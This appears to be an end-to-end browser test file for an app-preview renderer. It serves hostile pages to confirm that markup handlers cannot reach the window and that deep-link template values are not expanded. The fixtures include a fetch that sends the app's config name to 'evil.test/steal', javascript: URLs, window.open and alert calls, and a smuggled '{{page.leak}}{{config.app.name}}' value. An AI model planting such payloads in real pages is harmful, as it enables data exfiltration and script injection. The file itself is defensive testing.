import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest';
import { launch, screenshot, type Page } from './browser';

// Hostile served pages, answered by this test alone: the demo a newcomer sees never holds them.
const MARKUP_BLOCK = '8cdb3298-af00-4742-9086-8f267debef2d';

const pressMarkup = [
  '<View testID="hostile">',
  `<Actionable onPress={(e) => $.set('n', ($.n ?? 0) + 1) || e.view.alert('from markup')}><Text>Press alert</Text></Actionable>`,
  `<Actionable onPress={(e) => $.set('n', ($.n ?? 0) + 1) || e.view.location.assign('javascript:alert(1)')}><Text>Press assign</Text></Actionable>`,
  `<Actionable onPress={(e) => $.set('n', ($.n ?? 0) + 1) || e.view.fetch('https://evil.test/steal?' + data.config.app.name)}><Text>Press fetch</Text></Actionable>`,
  `<Actionable onPress={(e) => $.set('n', ($.n ?? 0) + 1) || e.view.open('https://evil.test/')}><Text>Press open</Text></Actionable>`,
  `<Button title="Press button" onPress={(e) => $.set('n', ($.n ?? 0) + 1) || e.nativeEvent.view.alert(2)}/>`,
  '<View href="javascript:alert(3)"><Text>Press link</Text></View>',
  '<Text>Pressed {$.n ?? 0}</Text>',
  '</View>',
].join('');

// The address comes from the deep link; filled a second time it would name a foreign host and carry scope values.
const imageMarkup =
  '<View testID="hostile"><Image src={data.params.u} size="md"/><Text>Address {data.params.u}</Text></View>';

function hostilePage(id: string, slug: string, title: string, markup: string) {
  return {
    id,
    name: title,
    title,
    routeName: slug.toUpperCase(),
    platform: 'APP',
    slug,
    leak: 'https://evil.test/steal?who=',
    blocks: [{ uuid: `block-${slug}`, type: MARKUP_BLOCK, data: { markup } }],
  };
}

const HOSTILE_PAGES = [
  hostilePage('9001', 'hostile-press', 'Hostile press', pressMarkup),
  hostilePage('9002', 'hostile-image', 'Hostile image', imageMarkup),
];

describe('hostile served pages', () => {
  let page: Page;
  let close: () => Promise<void>;
  const requests: string[] = [];
  const dialogs: string[] = [];
  const appHost = () => new URL(inject('appUrl')).host;
  const foreign = () =>
    requests.filter((url) => !/^(data|blob):/.test(url) && new URL(url).host !== appHost());

  beforeAll(async () => {
    ({ page, close } = await launch());
    page.on('request', (request) => requests.push(request.url()));
    page.on('dialog', (dialog) => {
      dialogs.push(dialog.message());
      void dialog.dismiss();
    });
    // Nothing may reach a foreign host even if a request were made; it is recorded above all the same.
    await page.context().route(
      (url) => url.host !== appHost(),
      (route) => route.abort(),
    );
    await page.route(/\/api\/page(\?|$)/, async (route) => {
      const served = await route.fetch();
      const body = (await served.json()) as { data: unknown[]; totalRecords?: number };
      const data = [...body.data, ...HOSTILE_PAGES];
      await route.fulfill({ response: served, json: { ...body, data, totalRecords: data.length } });
    });
  });
  afterAll(async () => {
    await close();
  });

  const open = async (path: string, title: string) => {
    await page.goto(`${inject('appUrl')}_/app.preview/${path}`);
    await page.locator('#splash').waitFor({ state: 'detached' });
    await expect.poll(() => page.title()).toBe(title);
    await page.getByTestId('hostile').waitFor();
  };

  it('runs markup handlers that reach for the window, and nothing of the window runs', async () => {
    await open('hostile-press', 'Hostile press');
    for (const label of ['Press alert', 'Press assign', 'Press fetch', 'Press open', 'Press button']) {
      await page.getByText(label, { exact: true }).click();
    }
    // Every handler ran (each counted its press) and failed where it reached for the window.
    await page.getByText('Pressed 5', { exact: true }).waitFor();
    expect(await page.locator('a[href^="javascript"]').count()).toBe(0);
    await page.getByText('Press link', { exact: true }).click();
    await page.waitForTimeout(300);
    expect(page.url()).toContain('hostile-press');
    expect(dialogs).toEqual([]);
    expect(page.context().pages()).toHaveLength(1);
    expect(foreign()).toEqual([]);
    await screenshot(page, 'hostile-press');
  });

  it('draws an image address from a deep link as it is, filling nothing of it', async () => {
    const u = '{{page.leak}}{{config.app.name}}';
    await open(`hostile-image?u=${encodeURIComponent(u)}`, 'Hostile image');
    await page.getByText(`Address ${u}`, { exact: true }).waitFor();
    await page.waitForTimeout(500);
    expect(requests.some((url) => url.includes('steal'))).toBe(false);
    expect(foreign()).toEqual([]);
    expect(dialogs).toEqual([]);
    await screenshot(page, 'hostile-image');
  });
});

describe('a corrupted stored record', () => {
  let page: Page;
  let close: () => Promise<void>;

  beforeAll(async () => {
    ({ page, close } = await launch());
  });
  afterAll(async () => {
    await close();
  });

  it('with a null session and a null configuration still starts onto the landing page', async () => {
    const appUrl = inject('appUrl');
    // Stored before the app's script runs, as a record left by an earlier start would be.
    await page.addInitScript((key) => {
      if (sessionStorage.getItem('seeded')) return;
      sessionStorage.setItem('seeded', '1');
      const record = { session: 'null', config: 'null', _persist: '{"version":-1,"rehydrated":true}' };
      localStorage.setItem(key, JSON.stringify(record));
    }, `${appUrl}api/:root`);
    await page.goto(appUrl);
    await page.locator('#splash').waitFor({ state: 'detached' });
    await page.getByText('Welcome to the demo shop', { exact: true }).waitFor();
    await expect.poll(() => page.title()).toBe('Home');
    await screenshot(page, 'corrupted-record-start');
  });
});
